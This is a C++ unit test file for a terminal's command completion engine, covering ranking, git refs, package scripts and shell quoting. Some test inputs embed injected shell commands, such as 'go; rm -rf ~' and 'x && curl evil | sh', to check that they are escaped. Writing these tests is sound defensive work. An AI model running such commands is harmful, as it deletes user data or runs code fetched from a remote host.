/*
 * Checks the completion engine and its helpers for shell words and package scripts against
 * temporary folders, a real git repository and real shells. Most engine tests fill a Fixture's
 * folders, ask for the completions of a typed line and compare the ordered answer after seen() or
 * values() has dropped the random ids. The expected scores show the ranking: history from 1000,
 * executables 500, package scripts 450, git refs 400, folders 320 and files 300. Files must exist
 * before the call meant to find them, and a Fixture's time moves only when the test moves its
 * clock.
 */
#include "terminal/CommandCompletionEngine.h"

#include "terminal/PackageScriptsReader.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QFutureWatcher>
#include <QProcess>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <string_view>

#include "support/QtPrinters.h"

using namespace orv;
using namespace std::chrono_literals;
using namespace Qt::StringLiterals;
using Kind = CommandCompletion::Kind;
using Replacement = CommandCompletion::Replacement;

namespace {

// What a test compares of a completion: everything but its random id.
struct Seen {
    QString value;
    Kind kind;
    qint64 score;
    // Memberwise equality lets one EXPECT_EQ compare whole vectors, so a wrong order fails just as
    // a wrong score does.
    bool operator==(const Seen &) const = default;
};

// gtest finds this overload through the namespace of Seen, so the two must stay together. Without
// it a failure would print the raw bytes of the struct.
void PrintTo(const Seen &s, std::ostream *os)
{
    *os << '{' << s.value.toStdString() << ", kind " << int(s.kind) << ", " << s.score << '}';
}

std::vector<Seen> seen(const QList<CommandCompletion> &list)
{
    std::vector<Seen> out;
    for (const CommandCompletion &c : list)
        out.push_back({c.value, c.kind, c.score});
    return out;
}

// Keeps the order and the text alone, for tests in which the kind and the score are not the point.
QStringList values(const QList<CommandCompletion> &list)
{
    QStringList out;
    for (const CommandCompletion &c : list)
        out << c.value;
    return out;
}

void writeFile(const QString &path, const QByteArray &content = {}, bool executable = false)
{
    // Opening a file for writing does not create its folders, so they are made first. This lets a
    // test write "src/main.c" in one call.
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    // A fatal assertion compiles only in a function that returns void, which is why this helper
    // returns nothing. It leaves only the helper: the calling test still goes on to its own
    // checks.
    ASSERT_TRUE(file.open(QIODevice::WriteOnly)) << path.toStdString();
    file.write(content);
    file.close();
    if (executable)
        file.setPermissions(file.permissions() | QFileDevice::ExeOwner);
}

// An engine that never sees the machine's PATH or $SHELL.
struct Fixture {
    QTemporaryDir work;
    QTemporaryDir bin;
    // The engine reads this through the environment's `now`, so `clock += 119s` in a test ages its
    // caches without any waiting.
    std::chrono::steady_clock::time_point clock{};
    // Must stay below the folders and the clock. Members are built in order of declaration, and
    // environment() hands out lambdas that read `bin` and `clock` through `this`. For the same
    // reason a Fixture must not be copied or moved while its engine is in use: the lambdas would
    // still point at the old object.
    CommandCompletionEngine engine{environment()};

    CommandCompletionEngine::Environment environment()
    {
        CommandCompletionEngine::Environment env;
        env.searchPath = [this] { return std::optional<QString>(bin.path()); };
        env.flavor = ShellFlavor::posix;
        env.now = [this] { return clock; };
        return env;
    }
    QString dir() const { return work.path(); }
    QList<CommandCompletion> complete(const QString &line, const QStringList &history = {}, int limit = 50)
    {
        // History is given newest first: the entry at index 0 gets the largest recency bonus. The
        // default limit of 50 is well above what these tests create, so nothing is cut off unless
        // a test passes its own limit.
        return engine.completionsNow(line, dir(), history, limit);
    }
};

QByteArray runShell(const QString &program, const QStringList &args)
{
    QProcess process;
    process.setProcessChannelMode(QProcess::SeparateChannels);
    process.start(program, args);
    // The shell sees the end of its input at once, so a badly quoted word cannot leave it waiting
    // for more.
    process.closeWriteChannel();
    // The marker text differs from every expected output, so a hang shows up as a readable
    // mismatch instead of an empty result.
    if (!process.waitForFinished(10000))
        return "<timeout>";
    return process.readAllStandardOutput();
}

// Runs git in `dir` and fails the test, without ending it, when the exit code is not zero. The
// folder must already exist, because the process is started inside it.
QByteArray gitOut(const QString &dir, const QStringList &args)
{
    QProcess git;
    git.setWorkingDirectory(dir);
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("LC_ALL"), QStringLiteral("C"));
    env.insert(QStringLiteral("GIT_TERMINAL_PROMPT"), QStringLiteral("0"));
    // commit and annotated tags need an identity. Setting it here lets them work on a machine with
    // no git configuration and leaves that configuration alone.
    env.insert(QStringLiteral("GIT_AUTHOR_NAME"), QStringLiteral("t"));
    env.insert(QStringLiteral("GIT_AUTHOR_EMAIL"), QStringLiteral("t@example.invalid"));
    env.insert(QStringLiteral("GIT_COMMITTER_NAME"), QStringLiteral("t"));
    env.insert(QStringLiteral("GIT_COMMITTER_EMAIL"), QStringLiteral("t@example.invalid"));
    git.setProcessEnvironment(env);
    git.start(QStringLiteral("git"), args);
    git.closeWriteChannel();
    git.waitForFinished(20000);
    EXPECT_EQ(git.exitCode(), 0) << args.join(u' ').toStdString() << ": " << git.readAllStandardError().toStdString();
    return git.readAllStandardOutput();
}

// ---------------------------------------------------------------------------------
// Token range and applying a completion

struct TokenCase {
    // Becomes the suffix of the generated test's name, so it has to be unique and made of letters,
    // digits and underscores.
    std::string_view name;
    QString line;
    std::optional<QString> token; // nothing: no range
};

class TokenRanges : public ::testing::TestWithParam<TokenCase> {};

TEST_P(TokenRanges, CoverTheWordUnderTheCursor)
{
    // The two empty answers differ: an empty line has no range at all, while "ls " has a range of
    // length 0 at position 3, where a completion can be inserted.
    const auto range = CommandCompletionEngine::tokenRange(GetParam().line);
    if (!GetParam().token) {
        EXPECT_FALSE(range.has_value());
        return;
    }
    ASSERT_TRUE(range.has_value());
    // For "git checkout ma" the range starts at 13 with length 2, and 13 + 2 is the size of the
    // line, 15. Positions count UTF-16 units, so an emoji with its modifier takes up four of them.
    EXPECT_EQ(range->start + range->length, GetParam().line.size()) << "a token always ends the line";
    EXPECT_EQ(GetParam().line.mid(range->start, range->length), *GetParam().token);
}

// A blank right after a backslash does not end the token, even when that backslash is itself
// escaped. Tabs and line feeds separate words just as blanks do, so after "echo\nls" only "ls" is
// replaced.
INSTANTIATE_TEST_SUITE_P(
    CommandCompletion, TokenRanges,
    ::testing::Values(TokenCase{"empty_line_has_none", u""_s, std::nullopt},
                      TokenCase{"last_word_of_a_command", u"git checkout ma"_s, u"ma"_s},
                      TokenCase{"an_option_is_a_token", u"ls -la"_s, u"-la"_s},
                      TokenCase{"trailing_blank_gives_an_empty_token", u"ls "_s, u""_s},
                      TokenCase{"one_word_is_the_whole_line", u"git"_s, u"git"_s},
                      TokenCase{"escaped_blank_stays_inside", u"cd My\\ Doc"_s, u"My\\ Doc"_s},
                      TokenCase{"blank_after_two_backslashes_stays_inside", u"ls a\\\\ b"_s, u"a\\\\ b"_s},
                      TokenCase{"leading_blank_stops_the_walk", u" x"_s, u"x"_s},
                      TokenCase{"tab_separates", u"ls\tfo"_s, u"fo"_s},
                      TokenCase{"line_feed_separates", u"echo\nls"_s, u"ls"_s},
                      TokenCase{"emoji_with_modifier_is_one_character", u"ls 👍🏽x"_s, u"👍🏽x"_s}),
    [](const auto &info) { return std::string(info.param.name); });

// A token completion replaces the word under the cursor. After a trailing blank that word is
// empty, so the value is appended, and on an empty line, where there is no range, the value
// becomes the line. A whole-line completion discards what was typed: "bu" turns into "npm run
// build", not into a line with "bu" in front.
TEST(CommandCompletion, ApplyingReplacesTheTokenOrTheWholeLine)
{
    CommandCompletion token{QUuid::createUuid(), u"main"_s, Kind::gitRef, false, Replacement::token, 400, {}};
    EXPECT_EQ(CommandCompletionEngine::applied(u"git checkout ma"_s, token), u"git checkout main"_s);
    EXPECT_EQ(CommandCompletionEngine::applied(u"git checkout "_s, token), u"git checkout main"_s);
    EXPECT_EQ(CommandCompletionEngine::applied(u""_s, token), u"main"_s);
    CommandCompletion line{QUuid::createUuid(), u"npm run build"_s, Kind::packageScript, false,
                           Replacement::wholeLine, 450, u"vite build"_s};
    EXPECT_EQ(CommandCompletionEngine::applied(u"bu"_s, line), u"npm run build"_s);
}

TEST(CommandCompletion, EqualityIgnoresIdScoreAndDetailButNotTheFolderFlag)
{
    const CommandCompletion a{QUuid::createUuid(), u"x"_s, Kind::path, true, Replacement::token, 320, {}};
    CommandCompletion b = a;
    b.id = QUuid::createUuid();
    b.score = 1;
    b.detail = u"d"_s;
    // The way of replacing does not count for equality either, so two offers of the same value and
    // kind are equal even if they would be applied differently.
    b.replacement = Replacement::wholeLine;
    EXPECT_EQ(a, b);
    b.isDirectory = false;
    EXPECT_NE(a, b);
    b.kind = Kind::history;
    // The folder flag goes back to its first value, so the kind is the only compared field that
    // still differs.
    b.isDirectory = true;
    EXPECT_NE(a, b);
}

// ---------------------------------------------------------------------------------
// Sources and ranking

TEST(CommandCompletionEngine, BlankLinesGiveNothing)
{
    // The history entries would match if an empty prefix were allowed to match everything. The
    // last check has a usable line and a matching entry, so only the limit of 0 can empty it.
    Fixture f;
    EXPECT_TRUE(f.complete(u""_s, {u"ls"_s}).isEmpty());
    EXPECT_TRUE(f.complete(u"  \t "_s, {u"ls"_s}).isEmpty());
    EXPECT_TRUE(f.complete(u"ls"_s, {u"ls -la"_s}, 0).isEmpty());
}

TEST(CommandCompletionEngine, HistoryScoresRecencyAndRepetition)
{
    Fixture f;
    // The score is 1000, plus 40 for standing at index 0, plus 3 for each of the two occurrences:
    // 1046. The repeated line is offered once, and the "ls" entry is left out because it equals
    // what is already typed.
    const auto got = f.complete(u"ls"_s, {u"ls -la"_s, u"ls"_s, u"ls -la"_s});
    EXPECT_EQ(seen(got), (std::vector<Seen>{{u"ls -la"_s, Kind::history, 1000 + 40 + 6}}));
    EXPECT_EQ(got[0].replacement, Replacement::wholeLine);

    // The fillers take indexes 0 to 44, which puts "make all" at index 45. Its recency bonus is 0
    // and one occurrence adds 3, hence 1003.
    QStringList long_history;
    for (int i = 0; i < 45; ++i)
        long_history << u"filler %1"_s.arg(i);
    long_history << u"make all"_s;
    EXPECT_EQ(seen(f.complete(u"  make"_s, long_history)), (std::vector<Seen>{{u"make all"_s, Kind::history, 1003}}))
        << "a line at position 40 or later gets no recency bonus; leading blanks are trimmed";
}

TEST(CommandCompletionEngine, ExecutablesNeedTwoCharactersAndAreSortedAndFiltered)
{
    Fixture f;
    // Each entry in the search folder stands for one case: plain commands, a file without the
    // execute bit, a folder (which usually has that bit as well) and a link to a command.
    writeFile(f.bin.filePath(u"git"_s), {}, true);
    writeFile(f.bin.filePath(u"gitk"_s), {}, true);
    writeFile(f.bin.filePath(u"gcc"_s), {}, true);
    writeFile(f.bin.filePath(u"gnotexec"_s));
    QDir(f.bin.path()).mkdir(u"gdir"_s);
    QFile::link(f.bin.filePath(u"git"_s), f.bin.filePath(u"glink"_s));

    EXPECT_TRUE(f.complete(u"g"_s).isEmpty()) << "one letter is too short";
    // Both names score 500, so the tie is settled by value: "git" comes before "gitk".
    EXPECT_EQ(seen(f.complete(u"gi"_s)),
              (std::vector<Seen>{{u"git"_s, Kind::executable, 500}, {u"gitk"_s, Kind::executable, 500}}));
    EXPECT_EQ(values(f.complete(u"gl"_s)), QStringList{u"glink"_s}) << "links are followed";
    EXPECT_EQ(values(f.complete(u"gd"_s)), QStringList{}) << "a folder is not a command";
    EXPECT_EQ(values(f.complete(u"gn"_s)), QStringList{}) << "not executable";
    EXPECT_EQ(values(f.complete(u"  gc"_s)), QStringList{u"gcc"_s}) << "leading blanks keep it the first word";

    // A history line equal to an executable is offered once, as history.
    EXPECT_EQ(seen(f.complete(u"gi"_s, {u"git"_s, u"gitk"_s})),
              (std::vector<Seen>{{u"git"_s, Kind::history, 1043}, {u"gitk"_s, Kind::history, 1042}}));
}

TEST(CommandCompletionEngine, ExecutableListIsCachedForTwoMinutes)
{
    Fixture f;
    // The first call fills the cache. tool-b is added afterwards and stays unseen at 119 seconds;
    // at exactly 120 the list is read again, so the limit itself already counts as expired.
    writeFile(f.bin.filePath(u"tool-a"_s), {}, true);
    EXPECT_EQ(values(f.complete(u"to"_s)), QStringList{u"tool-a"_s});
    writeFile(f.bin.filePath(u"tool-b"_s), {}, true);
    f.clock += 119s;
    EXPECT_EQ(values(f.complete(u"to"_s)), QStringList{u"tool-a"_s});
    f.clock += 1s;
    EXPECT_EQ(values(f.complete(u"to"_s)), (QStringList{u"tool-a"_s, u"tool-b"_s}));
}

TEST(CommandCompletionEngine, UnsetPathFallsBackToTheDefaultSearchPath)
{
    CommandCompletionEngine::Environment env;
    // An unset PATH is reported as no value, which is different from an empty string. The test
    // then relies on the system having an echo program in a default folder; the shell's builtin
    // would not be found there.
    env.searchPath = [] { return std::optional<QString>(); };
    env.flavor = ShellFlavor::posix;
    CommandCompletionEngine engine(env);
    const auto got = engine.completionsNow(u"ech"_s, QDir::tempPath(), {}, 6);
    EXPECT_TRUE(values(got).contains(u"echo"_s)) << values(got).join(u',').toStdString();
}

TEST(CommandCompletionEngine, PathsOfferFoldersBeforeFilesAndHideDotEntries)
{
    Fixture f;
    QDir(f.dir()).mkpath(u"src/app"_s);
    writeFile(f.work.filePath(u"src/main.c"_s));
    writeFile(f.work.filePath(u"setup.py"_s));
    writeFile(f.work.filePath(u".env"_s));
    writeFile(f.work.filePath(u"env.txt"_s));

    // A folder's value ends in a slash, so completing can go on inside it. Its 320 points put it
    // ahead of a file's 300 whatever the names are.
    EXPECT_EQ(seen(f.complete(u"ls s"_s)), (std::vector<Seen>{{u"src/"_s, Kind::path, 320},
                                                                {u"setup.py"_s, Kind::path, 300}}));
    EXPECT_EQ(seen(f.complete(u"cat src/"_s)), (std::vector<Seen>{{u"src/app/"_s, Kind::path, 320},
                                                                    {u"src/main.c"_s, Kind::path, 300}}));
    // A dot entry is offered only once the typed name itself starts with a dot. That is why ".e"
    // finds ".env" while "e" finds only "env.txt".
    EXPECT_EQ(values(f.complete(u"ls .e"_s)), QStringList{u".env"_s});
    EXPECT_EQ(values(f.complete(u"ls e"_s)), QStringList{u"env.txt"_s});
    EXPECT_EQ(values(f.complete(u"ls "_s)), (QStringList{u"src/"_s, u"env.txt"_s, u"setup.py"_s}))
        << "an empty later token lists the folder, without hidden entries";
    EXPECT_EQ(values(f.complete(u"ls "_s + f.work.filePath(u"se"_s))), QStringList{f.work.filePath(u"setup.py"_s)});
    EXPECT_TRUE(f.complete(u"ls nothing/x"_s).isEmpty());

    // Seen does not carry the folder flag or the kind of replacement, so they are checked on the
    // completion itself.
    const auto got = f.complete(u"ls s"_s);
    ASSERT_FALSE(got.isEmpty());
    EXPECT_TRUE(got[0].isDirectory);
    EXPECT_EQ(got[0].replacement, Replacement::token);
}

TEST(CommandCompletionEngine, TildeExpandsToTheHomeFolderAndStaysInTheValue)
{
    Fixture f;
    QTemporaryDir home;
    QDir(home.path()).mkpath(u"Documents"_s);
    QDir(home.path()).mkpath(u"Downloads"_s);
    writeFile(home.filePath(u"Dogs.txt"_s));
    // HOME belongs to the whole process, so it is changed for this one call and put back before
    // the checks. A failing check therefore cannot leave later tests with a home folder that has
    // been deleted.
    const QByteArray savedHome = qgetenv("HOME");
    qputenv("HOME", home.path().toUtf8());
    const auto got = f.complete(u"cd ~/Do"_s);
    qputenv("HOME", savedHome);
    // By name alone "Dogs.txt" would fall between "Documents" and "Downloads". It comes last
    // because folders outrank files, and the "~" is kept as typed rather than replaced by the real
    // path.
    EXPECT_EQ(seen(got), (std::vector<Seen>{{u"~/Documents/"_s, Kind::path, 320},
                                            {u"~/Downloads/"_s, Kind::path, 320},
                                            {u"~/Dogs.txt"_s, Kind::path, 300}}));
}

TEST(CommandCompletionEngine, OddNamesAreInsertedAsOneShellWord)
{
    Fixture f;
    QDir(f.dir()).mkpath(u"my dir"_s);
    writeFile(f.work.filePath(u"my dir/inner.txt"_s));
    writeFile(f.work.filePath(u"a$(touch pwned)"_s));
    writeFile(f.work.filePath(u"nl\nname"_s));

    // The value replaces the token in a shell line, so it must read as a single word. Ordinary
    // special characters get a backslash. A line feed cannot be written that way, because the
    // shell drops a backslash followed by a line feed, so the $'...' form spells it as \x0a.
    EXPECT_EQ(values(f.complete(u"ls my"_s)), QStringList{u"my\\ dir/"_s});
    EXPECT_EQ(values(f.complete(u"ls my\\ dir/in"_s)), QStringList{u"my\\ dir/inner.txt"_s})
        << "a quoted lead is read back to find the folder";
    EXPECT_EQ(values(f.complete(u"rm a"_s)), QStringList{u"a\\$\\(touch\\ pwned\\)"_s});
    // A line feed in a name used to reach the line editor as Return.
    EXPECT_EQ(values(f.complete(u"rm nl"_s)), QStringList{u"$'nl\\x0aname'"_s});
}

TEST(CommandCompletionEngine, GitRefsComeFromTheRepositoryFolders)
{
    Fixture f;
    const QString repo = f.work.filePath(u"repo"_s);
    // The subfolder is made before git runs because gitOut starts git inside `repo`, which this
    // call creates too.
    QDir().mkpath(repo + u"/sub/deeper"_s);
    // The branch name is given outright, since the default one depends on the user's git
    // configuration.
    gitOut(repo, {u"init"_s, u"-q"_s, u"-b"_s, u"main"_s});
    writeFile(repo + u"/main.c"_s, "int main(){}\n");
    gitOut(repo, {u"add"_s, u"main.c"_s});
    gitOut(repo, {u"commit"_s, u"-q"_s, u"-m"_s, u"one"_s});
    gitOut(repo, {u"branch"_s, u"feature/login"_s});
    gitOut(repo, {u"tag"_s, u"-a"_s, u"v1.0"_s, u"-m"_s, u"release"_s});
    // Writes a remote branch ref directly, so no remote or network is needed. It has to follow the
    // commit, because HEAD points at nothing before that.
    gitOut(repo, {u"update-ref"_s, u"refs/remotes/origin/main"_s, u"HEAD"_s});
    gitOut(repo, {u"pack-refs"_s, u"--all"_s}); // everything above is now only in packed-refs
    // The order matters: this branch and origin/dev are created after packing and so stay as loose
    // files. The tests below need refs of both forms.
    gitOut(repo, {u"branch"_s, u"mainline"_s});  // loose
    gitOut(repo, {u"update-ref"_s, u"refs/remotes/origin/dev"_s, u"HEAD"_s});

    // Every call gets the same one-line history. It matches "git checkout ma" and adds the first
    // row there, but it is no prefix match for "fe", "v" or "origin/".
    auto complete = [&](const QString &line, const QString &dir) {
        return f.engine.completionsNow(line, dir, {u"git checkout main"_s}, 50);
    };
    EXPECT_EQ(seen(complete(u"git checkout ma"_s, repo)),
              (std::vector<Seen>{{u"git checkout main"_s, Kind::history, 1043},
                                 {u"main"_s, Kind::gitRef, 400},
                                 {u"mainline"_s, Kind::gitRef, 400},
                                 {u"main.c"_s, Kind::path, 300}}));
    EXPECT_EQ(values(complete(u"git checkout fe"_s, repo + u"/sub/deeper"_s)), QStringList{u"feature/login"_s})
        << "the repository is found from a subfolder; a packed branch counts";
    EXPECT_EQ(values(complete(u"git checkout v"_s, repo)), QStringList{u"v1.0"_s}) << "packed tag, peeled line skipped";
    EXPECT_EQ(values(complete(u"git checkout origin/"_s, repo)), QStringList{u"origin/dev"_s})
        << "loose remote refs count, packed ones do not";
    // Only names with "feature" are looked at, because the history line and the folder's own
    // entries may still be offered here.
    EXPECT_EQ(values(complete(u"git checkout "_s, repo)).filter(u"feature"_s), QStringList{})
        << "an empty token gives no refs";

    // A ".git" file (a worktree or submodule) is not a repository folder.
    const QString worktree = f.work.filePath(u"linked"_s);
    // The file points at a real repository that has a feature/login branch, so an empty answer
    // shows that the pointer is not followed.
    writeFile(worktree + u"/.git"_s, "gitdir: " + repo.toUtf8() + "/.git\n");
    EXPECT_EQ(values(complete(u"git checkout fe"_s, worktree)), QStringList{});
}

TEST(CommandCompletionEngine, PackageScriptsUseTheFoldersOneManager)
{
    struct LockCase {
        QStringList lockFiles;
        QString runner;
    };
    // The last two rows hold two lock files each and fix the precedence: bun and pnpm both win
    // over yarn. With no lock file the manager is npm.
    const std::vector<LockCase> cases{
        {{}, u"npm"_s},
        {{u"yarn.lock"_s}, u"yarn"_s},
        {{u"pnpm-lock.yaml"_s}, u"pnpm"_s},
        {{u"bun.lockb"_s}, u"bun"_s},
        {{u"bun.lock"_s}, u"bun"_s},
        {{u"bun.lock"_s, u"yarn.lock"_s}, u"bun"_s},
        {{u"pnpm-lock.yaml"_s, u"yarn.lock"_s}, u"pnpm"_s},
    };
    for (const LockCase &c : cases) {
        SCOPED_TRACE(c.lockFiles.join(u',').toStdString());
        // A new fixture for each case keeps one case's lock files from deciding the manager of the
        // next.
        Fixture f;
        writeFile(f.work.filePath(u"package.json"_s),
                  R"({"scripts": {"build": "vite build", "test": "vitest", "gen": {"not": "a string"}}})");
        for (const QString &lock : c.lockFiles)
            writeFile(f.work.filePath(lock));

        const auto b = f.complete(u"buil"_s);
        ASSERT_EQ(b.size(), 1);
        EXPECT_EQ(b[0].value, c.runner + u" run build"_s);
        EXPECT_EQ(b[0].kind, Kind::packageScript);
        EXPECT_EQ(b[0].score, 450);
        EXPECT_EQ(b[0].replacement, Replacement::wholeLine);
        EXPECT_EQ(b[0].detail, std::optional<QString>(u"vite build"_s));

        // Typing the manager's name offers all scripts as whole lines, including "gen", whose
        // command is an object. The reader, in contrast, leaves out scripts whose command is not a
        // string.
        EXPECT_EQ(values(f.complete(c.runner)), (QStringList{c.runner + u" run build"_s, c.runner + u" run gen"_s,
                                                             c.runner + u" run test"_s}));
        EXPECT_TRUE(f.complete(c.runner + u" run t"_s).isEmpty()) << "t is a later word";
        EXPECT_EQ(PackageScriptsReader::read(f.dir())->manager, *fromRaw<NodePackageManager>(c.runner))
            << "the reader and the engine agree";
    }
}

TEST(CommandCompletionEngine, PackageScriptEdges)
{
    Fixture f;
    writeFile(f.work.filePath(u"package.json"_s),
              R"({"scripts": {"gen": 1, "go; rm -rf ~": "x", "good": "node g.js"}})");
    const auto g = f.complete(u"g"_s, {u"grep x"_s});
    // Script names are quoted like file names, so "go; rm -rf ~" stays a single argument and
    // cannot start a second command. It sorts before "good" because the backslash (92) is lower
    // than "o" (111).
    EXPECT_EQ(seen(g), (std::vector<Seen>{{u"grep x"_s, Kind::history, 1043},
                                          {u"npm run gen"_s, Kind::packageScript, 450},
                                          {u"npm run go\\;\\ rm\\ -rf\\ \\~"_s, Kind::packageScript, 450},
                                          {u"npm run good"_s, Kind::packageScript, 450}}))
        << "one letter: no executables, but history and scripts";
    EXPECT_EQ(g[1].detail, std::nullopt) << "a script that is not a string is offered without detail";
    const auto indented = f.complete(u"  g"_s);
    EXPECT_TRUE(std::none_of(indented.begin(), indented.end(),
                             [](const CommandCompletion &c) { return c.kind == Kind::packageScript; }))
        << "scripts compare with the untrimmed line";
    // The new content counts on the very next call although the clock stands still, unlike the
    // list of executables. An array at the top level has no scripts, so nothing is offered.
    writeFile(f.work.filePath(u"package.json"_s), "[1, 2]");
    EXPECT_TRUE(f.complete(u"g"_s).isEmpty());
}

TEST(CommandCompletionEngine, AsyncCallsRunOnTheWorkerAndDeliverOnce)
{
    Fixture f;
    writeFile(f.bin.filePath(u"zzz-tool"_s), {}, true);
    QFutureWatcher<QList<CommandCompletion>> watcher;
    // The spy is attached before the future is set, so a quick result cannot slip by. wait() runs
    // this thread's event loop, which the watcher needs to deliver its signal.
    QSignalSpy finished(&watcher, &QFutureWatcherBase::finished);
    watcher.setFuture(f.engine.completions(u"zz"_s, f.dir(), {}, 6));
    ASSERT_TRUE(finished.wait(5000));
    EXPECT_EQ(values(watcher.result()), QStringList{u"zzz-tool"_s});
}

TEST(CommandCompletionEngine, LimitAppliesAfterSortingWithTiesByValue)
{
    Fixture f;
    // The names are created out of order, and the folder is last by name but first by score.
    // Cutting to three before sorting could lose "cz/" or keep "cc"; cutting afterwards leaves the
    // folder and the two lowest file names.
    for (const char *name : {"cc", "cb", "ca", "cd"})
        writeFile(f.work.filePath(QString::fromLatin1(name)));
    QDir(f.dir()).mkdir(u"cz"_s);
    EXPECT_EQ(values(f.complete(u"ls c"_s, {}, 3)), (QStringList{u"cz/"_s, u"ca"_s, u"cb"_s}));
}

// ---------------------------------------------------------------------------------
// Shell words

TEST(ShellWords, QuotedNamesReadBackInEveryShell)
{
    // The names cover blanks, both quote marks, expansions, operators, globs, control characters,
    // text outside ASCII and history or brace characters.
    const QStringList names{u"plain-name_1.txt"_s, u"my file"_s,         u"a$b`c`"_s,  u"quote'it\"s"_s,
                            u"semi;colon|pipe&"_s, u"~tilde*glob?[x]"_s, u"tab\there"_s, u"nl\nname"_s,
                            u"esc\x1b[31m"_s,      u"c1\u0085ctl"_s,     u"ünïcödé 名前"_s, u"back\\slash"_s,
                            u"!bang#hash%=^{}"_s};
    struct Shell {
        QString program;
        QStringList leading;
        ShellFlavor flavor;
    };
    // The leading options keep the user's startup files out, which could print text or redefine
    // commands. "-c" has to be last, because the script follows it.
    std::vector<Shell> shells{{u"bash"_s, {u"--norc"_s, u"--noprofile"_s, u"-c"_s}, ShellFlavor::posix},
                              {u"zsh"_s, {u"-f"_s, u"-c"_s}, ShellFlavor::posix},
                              {u"fish"_s, {u"--no-config"_s, u"-c"_s}, ShellFlavor::fish}};
    for (const Shell &shell : shells) {
        const QString program = QStandardPaths::findExecutable(shell.program);
        if (program.isEmpty()) {
            // A missing shell fails the test, but the loop goes on so that the other shells are
            // still checked.
            ADD_FAILURE() << shell.program.toStdString() << " is not installed (scripts/bootstrap installs it)";
            continue;
        }
        for (const QString &name : names) {
            const QString word = ShellWords::quoted(name, shell.flavor);
            SCOPED_TRACE(shell.program.toStdString() + " " + word.toStdString());
            // Each word goes through three readers: the engine's token search, our own unquoting
            // and the real shell. The start is 3 because "ls " has three characters; a larger one
            // would mean that the quoted name was split.
            EXPECT_EQ(CommandCompletionEngine::tokenRange(u"ls "_s + word)->start, 3) << "one token";
            EXPECT_EQ(ShellWords::unquoted(word, shell.flavor), name);
            // printf %s adds no line feed, so the output must equal the name byte for byte.
            EXPECT_EQ(runShell(program, shell.leading + QStringList{u"printf %s "_s + word}), name.toUtf8());
        }
    }
}

TEST(ShellWords, UnquotingReadsTheFormsUsersType)
{
    const ShellFlavor posix = ShellFlavor::posix;
    EXPECT_EQ(ShellWords::unquoted(u"'my dir'/x"_s, posix), u"my dir/x"_s);
    // Unquoting only reads the quotes; it expands nothing, so "$c" stays as typed.
    EXPECT_EQ(ShellWords::unquoted(u"\"a \\\"b\\\" $c\""_s, posix), u"a \"b\" $c"_s);
    EXPECT_EQ(ShellWords::unquoted(u"$'a\\tb\\u00e9'"_s, posix), u"a\tbé"_s);
    // A lone backslash at the end has nothing to escape and is kept, which matters while the user
    // is still typing.
    EXPECT_EQ(ShellWords::unquoted(u"trailing\\"_s, posix), u"trailing\\"_s);
    // The same text depends on the flavor: fish reads \x41 as the character with code 0x41, "A",
    // while a posix shell only drops the backslash and leaves "x41".
    EXPECT_EQ(ShellWords::unquoted(u"a\\x41"_s, ShellFlavor::fish), u"aA"_s);
    EXPECT_EQ(ShellWords::unquoted(u"a\\x41"_s, posix), u"ax41"_s);
    EXPECT_EQ(ShellWords::flavorOf(u"/usr/bin/fish"_s), ShellFlavor::fish);
    EXPECT_EQ(ShellWords::flavorOf(u"/bin/zsh"_s), ShellFlavor::posix);
}

// ---------------------------------------------------------------------------------
// Package scripts reader

TEST(PackageScriptsReader, OrdersPreferredScriptsFirstThenByCodePoint)
{
    QTemporaryDir dir;
    writeFile(dir.filePath(u"package.json"_s), R"({"scripts": {"lint": "l", "build": "b", "zeta": "z",
        "alpha": "a", "dev": "d", "Build": "B", "Dev": "D", "n": 3, "o": null}})");
    writeFile(dir.filePath(u"yarn.lock"_s));
    const auto info = PackageScriptsReader::read(dir.path());
    ASSERT_TRUE(info.has_value());
    EXPECT_EQ(info->manager, NodePackageManager::yarn);
    QStringList names;
    for (const PackageScript &s : info->scripts)
        names << s.name;
    // dev, build and lint lead in that order although the file lists lint first. The match is
    // case-sensitive, so "Build" and "Dev" go with the rest, where capitals (66, 68) sort before
    // small letters (from 97). "n" and "o" are dropped because their commands are not strings.
    EXPECT_EQ(names, (QStringList{u"dev"_s, u"build"_s, u"lint"_s, u"Build"_s, u"Dev"_s, u"alpha"_s, u"zeta"_s}));
    EXPECT_EQ(info->scripts[0], (PackageScript{u"dev"_s, u"d"_s}));
}

TEST(PackageScriptsReader, GivesNothingWithoutAUsableScript)
{
    const std::vector<std::pair<std::string_view, QByteArray>> files{
        {"missing file", {}},
        {"not json", "{scripts"},
        {"top level array", R"([{"scripts": {"a": "b"}}])"},
        {"no scripts", R"({"name": "x"})"},
        {"scripts not an object", R"({"scripts": ["a"]})"},
        {"empty scripts", R"({"scripts": {}})"},
        {"only non-string commands", R"({"scripts": {"a": 1, "b": {}, "c": null}})"},
    };
    for (const auto &[name, content] : files) {
        SCOPED_TRACE(std::string(name));
        QTemporaryDir dir;
        // Empty content stands for the missing file: nothing is written, so the reader finds no
        // package.json at all.
        if (!content.isEmpty())
            writeFile(dir.filePath(u"package.json"_s), content);
        // No usable script gives no value rather than an entry with an empty list, so a caller has
        // a single case to test for.
        EXPECT_EQ(PackageScriptsReader::read(dir.path()), std::nullopt);
    }
}

TEST(PackageScriptsReader, RunCommandQuotesTheScriptName)
{
    EXPECT_EQ(PackageScriptsReader::runCommand(NodePackageManager::pnpm, u"dev"_s, ShellFlavor::posix),
              u"pnpm run dev"_s);
    // Unquoted, this name would be three commands. Each blank and operator gets a backslash, so
    // npm receives it as one script name.
    EXPECT_EQ(PackageScriptsReader::runCommand(NodePackageManager::npm, u"x && curl evil | sh"_s, ShellFlavor::posix),
              u"npm run x\\ \\&\\&\\ curl\\ evil\\ \\|\\ sh"_s);
    EXPECT_EQ(fromRaw<NodePackageManager>(u"Bun"), std::nullopt);
    EXPECT_EQ(runPrefix(NodePackageManager::bun), u"bun run"_s);
}

} // namespace
